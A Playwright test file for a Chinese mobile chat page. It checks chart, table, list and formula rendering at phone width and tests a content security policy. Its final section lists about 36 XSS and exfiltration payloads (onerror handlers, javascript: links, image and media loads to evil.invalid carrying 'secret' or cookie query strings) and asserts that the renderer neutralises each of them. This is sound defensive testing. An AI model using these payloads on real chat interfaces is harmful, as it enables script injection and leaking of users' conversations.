import { expect, test, type Browser, type Locator, type Page } from '@playwright/test'
import { hostCalls, openChat } from './fixtures'

declare global {
  interface Window {
    __trapped?: string[]
    __refused?: string[]
  }
}

const answerBubble = (page: Page, n: number) => page.locator(`#mountNode${n} .chat__bubble`)

/** Whether a chart box's canvas is the same over two frames: its drawing animation has ended. */
function drawnStill(box: Locator): Promise<boolean> {
  return box.locator('canvas').evaluate(async (canvas: HTMLCanvasElement) => {
    const read = () => canvas.toDataURL()
    const before = read()
    await new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve)))
    return read() === before
  })
}

/** How many pixels of a chart box's canvas are painted. */
function paintedPixels(box: Locator): Promise<number> {
  return box.locator('canvas').evaluate((canvas: HTMLCanvasElement) => {
    const pixels = canvas.getContext('2d')!.getImageData(0, 0, canvas.width, canvas.height).data
    let painted = 0
    for (let index = 3; index < pixels.length; index += 4) if (pixels[index] > 0) painted++
    return painted
  })
}

/** Asks for an answer the question carries, and waits until its stream has ended. */
async function streamAnswer(page: Page, answer: string, pieces = 3): Promise<void> {
  const questions = page.locator('.chat__bubble--question')
  const asked = (await questions.count()) + 1
  const done = page.waitForResponse((response) => response.url().includes('/completion'))
  const input = page.getByPlaceholder('发消息')
  await input.fill(`#answer?pieces=${pieces}:${encodeURIComponent(answer)}`)
  // The chat refuses a question while the last exchange is still winding down: ask again then.
  await expect(async () => {
    if ((await questions.count()) < asked) await input.press('Enter')
    expect(await questions.count()).toBe(asked)
  }).toPass({ intervals: [100, 200, 400], timeout: 10_000 })
  // The exchange is busy from the question until the stream's end has been read.
  await done
  await expect(page.locator('.sse-button--busy')).toHaveCount(0)
}

/** Opens the chat at 375 px and asks for a fixture's answer, the first of the conversation. */
async function askAtPhoneWidth(page: Page, fixture: string): Promise<Locator> {
  await page.setViewportSize({ width: 375, height: 812 })
  await openChat(page)
  const input = page.getByPlaceholder('发消息')
  await input.fill(`#fixture:${fixture}`)
  await input.press('Enter')
  return answerBubble(page, 1)
}

test('a long answer at 375 px: list numbers of two digits, a gauge chart, a wide table and a pending formula', async ({
  page,
}, testInfo) => {
  const bubble = await askAtPhoneWidth(page, 'long-answer')
  await expect(bubble.locator('.formula-pending')).toContainText('\\left\\lceil', { timeout: 30_000 })

  // Each list number fits left of its item, inside the bubble: "12." as much as "1.".
  const numbers = await bubble.locator('ol').evaluate((list) => {
    const probe = document.createElement('span')
    probe.textContent = '100. '
    list.firstElementChild!.appendChild(probe)
    const width = probe.getBoundingClientRect().width
    probe.remove()
    return { room: parseFloat(getComputedStyle(list).paddingLeft), width, items: list.children.length }
  })
  expect(numbers.items).toBe(12)
  expect(numbers.room).toBeGreaterThanOrEqual(numbers.width)

  // The gauge is a chart type fetched on demand: it draws, and the container's text shows below it.
  const gauge = bubble.locator('.chat-chart')
  await expect(gauge.locator('canvas')).toHaveCount(1)
  await expect(bubble.locator('.chat-chart-block')).toContainText('早高峰 8:00 的满载率')
  await expect.poll(() => paintedPixels(gauge)).toBeGreaterThan(1000)
  await bubble.locator('.chat-chart-block').screenshot({ path: testInfo.outputPath('long-answer-gauge.png') })

  // The wide table scrolls in its own box; the bubble does not grow past the screen.
  const table = await bubble.locator('table').evaluate((element) => ({
    scrolls: element.scrollWidth > element.clientWidth + 20,
    right: element.getBoundingClientRect().right,
    nowrapCell: element.querySelector('td')!.getBoundingClientRect().height < 40,
  }))
  expect(table).toEqual({ scrolls: true, right: expect.any(Number), nowrapCell: true })
  expect(table.right).toBeLessThanOrEqual(375)

  // In a task list mixed with a plain item, the plain one keeps its bullet.
  const bullets = await bubble
    .locator('ul.contains-task-list > li')
    .evaluateAll((items) => items.map((item) => getComputedStyle(item).listStyleType))
  expect(bullets).toEqual(['none', 'none', 'disc'])

  // The formula that never closed shows as its source text, not as an error.
  await expect(bubble.locator('.katex-error')).toHaveCount(0)
  await page.locator('.chat__conversation').evaluate((element) => (element.scrollTop = 0))
  await page.screenshot({ path: testInfo.outputPath('long-answer-top.png') })
  await page.locator('.chat__conversation').evaluate((element) => (element.scrollTop = element.scrollHeight))
  await page.screenshot({ path: testInfo.outputPath('long-answer-end.png') })
})

test('charts at chat size at 375 px: a bar chart 200 high and a line chart 160 high draw in their boxes', async ({
  page,
}, testInfo) => {
  const bubble = await askAtPhoneWidth(page, 'small-charts')
  await expect(bubble).toContainText('建议错峰出行', { timeout: 30_000 })
  const boxes = bubble.locator('.chat-chart')
  await expect(boxes.locator('canvas')).toHaveCount(2)
  for (const [index, name, height] of [
    [0, 'bar', 200],
    [1, 'line', 160],
  ] as const) {
    const box = boxes.nth(index)
    await expect.poll(() => paintedPixels(box)).toBeGreaterThan(1000)
    await expect.poll(() => drawnStill(box)).toBe(true)
    expect((await box.boundingBox())?.height).toBe(height)
    await bubble
      .locator('.chat-chart-block')
      .nth(index)
      .screenshot({ path: testInfo.outputPath(`chat-size-${name}-chart.png`) })
  }
  await page.screenshot({ path: testInfo.outputPath('chat-size-answer.png'), fullPage: true })
})
test('the page refuses images and media from other origins, should one ever reach it', async ({ page }) => {
  await openChat(page)
  const refused = await page.evaluate(
    () =>
      new Promise<string>((resolve) => {
        document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective))
        const image = document.createElement('img')
        image.src = 'https://media.invalid/leak.png?q=secret'
        document.body.appendChild(image)
        setTimeout(() => resolve('not refused'), 2000)
      }),
  )
  expect(refused).toBe('img-src')
})

/*
 * Hostile answers: each payload streamed in each context an answer can put it in. What is checked
 * is what would hurt the rider: a script that runs, a call to the native bridge, a request that
 * leaves the page's origin (the way a steered model leaks a conversation), the page navigated, or
 * the answer's text after the payload (later rows, later blocks) swallowed by it.
 */
const PAYLOADS = [
  '<script>trap(1)</script>',
  '<img src=x onerror=trap(2)>',
  '<svg onload=trap(3)>',
  '<a href="javascript:trap(4)">x</a>',
  'javascript:trap(5)',
  '<iframe src="javascript:trap(6)"></iframe>',
  '<img src="https://evil.invalid/leak?c=secret">',
  '![x](https://evil.invalid/leak.png?q=secret)',
  '<video src=//evil.invalid/v.mp4 autoplay></video>',
  '<audio src="https://evil.invalid/a.mp3" autoplay></audio>',
  '<img src="https://evil.invalid/?cookie=',
  '<img srcset="https://evil.invalid/s.png 1x, https://evil.invalid/t.png 2x">',
  '<video poster="https://evil.invalid/p.png"></video>',
  '<picture><source srcset="https://evil.invalid/p.webp"><img src="x.png"></picture>',
  '<table background="https://evil.invalid/b.png"><tr><td>x</td></tr></table>',
  '<div style="background:url(https://evil.invalid/bg.png)">x</div>',
  '<link rel=stylesheet href="https://evil.invalid/s.css">',
  '<style>@import "https://evil.invalid/s.css";</style>',
  '<object data="https://evil.invalid/o.swf"></object><embed src="https://evil.invalid/e.swf">',
  '<form action="https://evil.invalid/f"><button>go</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://evil.invalid/">',
  '<base href="https://evil.invalid/"><img src="rel.png">',
  '<math><mtext><img src=x onerror=trap(24)></mtext></math>',
  '<svg><image href="https://evil.invalid/i.png"/></svg>',
  '<svg><use href="https://evil.invalid/u.svg#a"/></svg>',
  '<details open ontoggle=trap(27)><summary>s</summary></details>',
  '[x](data:text/html,<script>trap(28)</script>)',
  '<input type=image src="https://evil.invalid/i.png">',
  '<body onload=trap(30)>',
  '"><img src=x onerror=trap(31)>',
  '</code></pre><img src=x onerror=trap(32)>',
  '<a href="https://evil.invalid/" ping="https://evil.invalid/ping">p</a>',
  '<svg><a xlink:href="javascript:trap(34)"><text y=20>t</text></a></svg>',
  '$$\\href{javascript:trap(35)}{x}$$',
  '<noscript><p title="</noscript><img src=x onerror=trap(36)>"></noscript>',
  '<img src="//evil.invalid/protocol-relative.png">',
]

const json = (text: string) => JSON.stringify(text)
/** Written after the payload in every context: a payload that takes it in has swallowed the markup after it. */
const END = '（完）'
const CONTEXTS: Record<string, (payload: string) => string> = {
  text: (payload) => `说明：${payload}\n\n（完）`,
  'link address': (payload) => `[点此](${payload})\n\n（完）`,
  'image address': (payload) => `![图](${payload})\n\n（完）`,
  'table cell': (payload) => `| 站点 | 票价 |\n| --- | --- |\n| ${payload} | 3 |\n\n（完）`,
  // Header and cell apart: two unfinished attribute values would close each other.
  'table container header': (payload) =>
    `::: table {"tableColumns":[{"name":${json(payload)},"prop":"n"},{"name":"票价","prop":"p"}],` +
    `"tableData":[{"n":"一号","p":"3"},{"n":"（完）","p":"4"}]}\n:::\n\n（完）`,
  'table container cell': (payload) =>
    `::: table {"tableColumns":[{"name":"站点","prop":"n"},{"name":"票价","prop":"p"}],` +
    `"tableData":[{"n":${json(payload)},"p":"3"},{"n":"（完）","p":"4"}]}\n:::\n\n（完）`,
  'SQL container': (payload) => `::: sql {"id":${json(payload)},"sqlFormat":${json(payload)}}\n:::\n\n（完）`,
  'chart container': (payload) =>
    `::: chat {"id":${json(payload)},"option":{"title":{"text":${json(payload)},"link":${json(payload)}},"tooltip":{"formatter":${json(payload)}},"series":[{"type":"bar","name":${json(payload)},"data":[1]}]}}\n${payload}\n:::\n\n（完）`,
  'HTML block': (payload) => `<div>\n${payload}\n</div>\n\n（完）`,
}

interface Harm {
  context: string
  payload: string
  what: string
}

async function streamContext(browser: Browser, baseURL: string, context: string): Promise<Harm[]> {
  const page = await browser.newPage({ baseURL })
  const harms: Harm[] = []
  let current = ''
  const harm = (what: string) => harms.push({ context, payload: current, what })
  try {
    await page.addInitScript(() => {
      window.__trapped = []
      window.__refused = []
      ;(window as unknown as { trap: (tag?: unknown) => void }).trap = (tag) =>
        window.__trapped!.push(String(tag ?? 'called'))
      // The page's policy would refuse the load; the renderer must not have let the address through.
      document.addEventListener('securitypolicyviolation', (event) => window.__refused!.push(event.blockedURI))
    })
    page.on('request', (request) => {
      const url = new URL(request.url())
      if (!['data:', 'blob:'].includes(url.protocol) && url.origin !== new URL(baseURL).origin)
        harm(`request to ${request.url()}`)
    })
    page.on('dialog', (dialog) => {
      harm(`dialog ${dialog.message()}`)
      void dialog.dismiss()
    })
    page.on('popup', (popup) => harm(`popup ${popup.url()}`))
    await openChat(page)
    const calls = (await hostCalls(page)).length
    for (const [index, payload] of PAYLOADS.entries()) {
      current = payload
      const answer = CONTEXTS[context](payload)
      await streamAnswer(page, answer)
      const ends = answer.split(END).length - 1
      const shown = () =>
        answerBubble(page, index + 1).evaluate((bubble, end) => (bubble.textContent ?? '').split(end).length - 1, END)
      try {
        await expect.poll(shown, { timeout: 2000 }).toBe(ends)
      } catch {
        harm(`the markup after it swallowed: ${END} shown ${await shown()} of ${ends} times`)
      }
    }
    // Charts draw and media load a moment after the last piece.
    await page.waitForTimeout(300)
    for (const tag of (await page.evaluate(() => window.__trapped)) ?? []) harm(`script ran: trap(${tag})`)
    for (const address of (await page.evaluate(() => window.__refused)) ?? []) harm(`load of ${address} tried`)
    for (const call of (await hostCalls(page)).slice(calls)) harm(`bridge call ${call.method}`)
    if (!page.url().includes('/service_chat/index.html')) harm(`navigated to ${page.url()}`)
  } finally {
    await page.close()
  }
  return harms
}

test('hostile answers in every context run nothing, call nothing and fetch nothing from elsewhere', async ({
  browser,
}, testInfo) => {
  test.setTimeout(90_000)
  const baseURL = String(testInfo.project.use.baseURL)
  const only = process.env.HOSTILE_CONTEXT
  const contexts = Object.keys(CONTEXTS).filter((context) => !only || context === only)
  const harms = (await Promise.all(contexts.map((context) => streamContext(browser, baseURL, context)))).flat()
  expect(harms).toEqual([])
})
